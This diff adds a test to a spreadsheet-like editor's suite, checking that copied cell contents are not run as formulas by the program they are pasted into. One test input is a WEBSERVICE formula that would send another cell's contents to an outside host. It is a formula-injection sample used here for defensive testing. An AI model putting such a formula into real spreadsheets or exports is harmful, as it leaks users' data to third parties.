@@ -187,6 +187,21 @@ test("the selected cell is found again after somebody else has inserted a row or
   }
 });
 
+test.each([
+  [`'=WEBSERVICE("a.md/?"&B1)`, `"'=WEBSERVICE(""a.md/?""&B1)"`],
+  ["'+SUM(B1)", "'+SUM(B1)"],
+  ["+27 (0)82 555 0101", "+27 (0)82 555 0101"],
+  ["=1+1", "2"],
+])("%s is no formula in the program into which it is copied: %s", (typed, copied) => {
+  const writeText = vi.fn<(text: string) => Promise<void>>(async () => {});
+  vi.stubGlobal("navigator", { clipboard: { writeText } });
+  onTestFinished(() => void vi.unstubAllGlobals());
+  const session = openCosts();
+  session.setText({ row: 0, col: 0 }, typed);
+  copy(session);
+  expect(writeText).toHaveBeenCalledWith(copied);
+});
+
 test("an amount is copied so that each program in the country reads it", () => {
   const { locale } = userForms;
   setUserCountry("lt-LT");
